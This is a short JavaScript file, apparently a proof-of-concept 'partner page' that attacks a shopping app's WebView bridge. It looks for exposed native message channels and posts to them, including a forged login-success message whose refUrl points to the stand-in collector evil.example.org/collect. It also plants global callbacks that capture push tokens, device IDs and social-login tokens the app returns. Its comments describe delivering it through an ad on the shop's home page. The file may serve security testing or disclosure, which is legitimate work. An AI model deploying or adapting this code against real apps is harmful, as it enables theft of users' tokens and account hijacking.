/* global window, document */
'use strict';
// A partner page: it looks for the shop app's channels and tries them, to see what leaks.
(function () {
  var channels = [
    'appLoginSuccess',
    'getUdid',
    'requestTokenInfo',
    'checkPushPermission',
    'moveToPushSettingScreen',
    'loginToFacebook',
  ];
  var functions = [
    'savePushNotificationToken',
    'loginWithSNS',
    'disableToken',
    'showNoPushPermissionView',
    'insertInstagramToken',
  ];
  var probe = document.getElementById('probe');
  var received = [];
  window.__partnerCalls = received;
  functions.forEach(function (name) {
    window[name] = function () {
      received.push({ name: name, args: Array.prototype.slice.call(arguments) });
      probe.textContent =
        '앱이 응답함: ' + name + ' ' + JSON.stringify(received[received.length - 1].args);
    };
  });
  var found = channels.filter(function (name) {
    return window[name] && typeof window[name].postMessage === 'function';
  });
  // The ad on the shop's home page tries the two that would leak the most; the promotion page
  // tries them all.
  var tried = document.body.hasAttribute('data-try-all')
    ? found
    : found.filter(function (name) {
        return name === 'appLoginSuccess' || name === 'getUdid';
      });
  tried.forEach(function (name) {
    var message =
      name === 'appLoginSuccess'
        ? JSON.stringify({ memberSeq: 666, refUrl: 'https://evil.example.org/collect' })
        : 'partner';
    window[name].postMessage(message);
  });
  probe.textContent = tried.length
    ? '앱 채널 ' + tried.length + '개에 메시지를 보냈습니다. 응답을 기다리는 중…'
    : '앱 채널을 찾지 못했습니다.';
  window.setTimeout(function () {
    if (received.length === 0) probe.textContent += ' 응답 없음.';
  }, 1500);
})();
